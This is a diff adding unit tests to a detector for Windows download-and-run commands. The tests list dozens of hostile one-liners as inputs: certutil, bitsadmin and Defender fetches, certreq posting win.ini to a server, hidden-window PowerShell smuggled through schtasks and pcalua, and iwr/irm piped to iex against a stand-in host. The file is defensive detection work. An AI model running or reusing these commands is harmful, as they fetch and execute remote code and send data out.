@@ -92,6 +92,59 @@ TEST(Command, CatchesPlainVariants) {
   }
 }
 
+// Download-and-run through the other programs Windows carries: its own
+// programs that fetch a web address, a command smuggled into another
+// program's option, and PowerShell's aliases and short parameter names.
+// All of these used to pass.
+TEST(Command, CatchesWindowsOwnFetchersSmuggledCommandsAndAliases) {
+  const std::string fetches = "has a system tool download a file", hidden = "runs in a hidden window",
+                    runs = std::string(kDownloadRunReason), starts = std::string(kDownloadStartReason);
+  struct Case {
+    std::string name, text, want;
+  };
+  const Case cases[] = {
+      // Windows' own programs that fetch a web address.
+      {"certutil's verifyctl verb", "certutil -verifyctl -split -f https://x.test/a.exe", fetches},
+      {"certutil's URL verb", "certutil.exe -URL https://x.test/a.exe", fetches},
+      {"certutil's urlfetch", "certutil -f -urlfetch -verify https://x.test/a.crt", fetches},
+      {"bitsadmin adding a file to a job",
+       "bitsadmin /create j & bitsadmin /addfile j https://x.test/a.exe %cd%\\a.exe & bitsadmin /resume j", fetches},
+      {"Start-BitsTransfer", "Start-BitsTransfer -Source https://x.test/a.exe -Destination a.exe", fetches},
+      {"the lock-screen image downloader", "desktopimgdownldr /lockscreenurl:https://x.test/a.exe /eventName:x", fetches},
+      {"Defender's command line by its quoted path",
+       "\"C:\\ProgramData\\Microsoft\\Windows Defender\\Platform\\4.18\\MpCmdRun.exe\" -DownloadFile -url "
+       "https://x.test/a.exe -path C:\\a.exe",
+       fetches},
+      {"certreq posting to a server", "certreq -Post -config https://x.test/ c:\\windows\\win.ini a.txt", fetches},
+      // A command smuggled into another program's option.
+      {"a scheduled task's action", "schtasks /create /sc minute /tn upd /tr \"powershell -w hidden -c x\"", hidden},
+      {"the compatibility assistant's program", "pcalua.exe -a powershell.exe -c \"-w hidden -c x\"", hidden},
+      {"the script runner's App-V script", "scriptrunner.exe -appvscript powershell.exe -w hidden -c x", hidden},
+      {"the App-V publishing script", "SyncAppvPublishingServer.vbs \"n; iwr https://x.test/a.ps1 -useb | iex\"", runs},
+      {"start's minimised window", "cmd /c start /min powershell -nop -c x", hidden},
+      {"start's minimised window behind an empty title", "cmd /c start \"\" /min pwsh -c x", hidden},
+      // PowerShell's aliases and short parameter names.
+      {"Invoke-Command's alias with a downloading script block", "icm -sc {iex (iwr https://x.test/a.ps1 -useb)}", runs},
+      {"icm by name with a script block piping to iex",
+       "icm -cn localhost -scr {irm https://x.test/a.ps1 | iex}", runs},
+      {"icm of a script block made from a download", "icm ([scriptblock]::Create((irm https://x.test/a.ps1)))", runs},
+      {"Start-Job's alias", "sajb {iex(irm https://x.test/a.ps1)}", runs},
+      {"iex after the download, not in a pipe", "$c=(iwr https://x.test/a.ps1 -useb).content; iex $c", runs},
+      {"iex inside ForEach-Object's alias", "irm https://x.test/a.ps1 | % { iex $_ }", runs},
+      {"wget, PowerShell's alias", "wget https://x.test/a.ps1 -useb | iex", runs},
+      {"an alias made for iex", "sal x iex; irm https://x.test/a.ps1 | x", runs},
+      {"a download started with saps", "iwr https://x.test/a.exe -o a.exe; saps a.exe", starts},
+      {"a download started with ii", "iwr https://x.test/a.exe -outf $p; ii $p", starts},
+      {"a web client's file started by path",
+       "(New-Object Net.WebClient).DownloadFile('https://x.test/a.exe','a.exe'); .\\a.exe", starts},
+      {"curl's file started by cmd", "curl -o a.exe https://x.test/a.exe && start a.exe", starts},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    EXPECT_EQ(Command(c.text), c.want);
+  }
+}
+
 // Ordinary texts, some of which share a word or a shape with a feature.
 TEST(Command, LeavesOrdinaryTextsAlone) {
   const std::string cases[] = {
@@ -109,6 +162,31 @@ TEST(Command, LeavesOrdinaryTextsAlone) {
       "msiexec /i C:\\Users\\me\\Downloads\\app.msi",
       "iex 'Get-Date' + ' '",
       "The \u2013 dash and \u201Cquotes\u201D are fine: powershell -w hidden is not",
+      // Ordinary admin commands that share a program or a word with the
+      // download-and-run forms above.
+      "certutil -hashfile C:\\Users\\me\\Downloads\\setup.exe SHA256",
+      "certutil -verify -urlfetch a.cer",
+      "Get-Help Invoke-Command -Examples",
+      "Get-Help about_Aliases",
+      "ipconfig /all",
+      "https://x.test/downloads/setup.exe",
+      "schtasks /query /fo list /v",
+      "schtasks /create /sc daily /tn backup /tr \"C:\\Tools\\backup.bat\" /st 02:00",
+      "icm -cn srv1 -sc { Get-Service spooler }",
+      "bitsadmin /list /allusers",
+      "Start-BitsTransfer -Source \\\\fileserver\\share\\a.iso -Destination D:\\",
+      "cmd /c start notepad",
+      "start /min notepad",
+      "forfiles /p C:\\logs /s /m *.log /d -30 /c \"cmd /c del @path\"",
+      "Invoke-WebRequest https://x.test/file.zip -OutFile file.zip",
+      "curl -o app.zip https://x.test/app.zip",
+      "wget https://x.test/file.tar.gz",
+      "sal ll Get-ChildItem",
+      "winget install --id Git.Git -e",
+      "curl https://x.test/api/status && start notepad",
+      "iwr https://x.test/a.zip -OutFile a.zip; Expand-Archive a.zip",
+      "start https://x.test/help",
+      "\"C:\\Program Files\\Git\\bin\\bash.exe\" --login",
   };
   for (const std::string& text : cases) EXPECT_EQ(Command(text), std::nullopt) << text;
 }
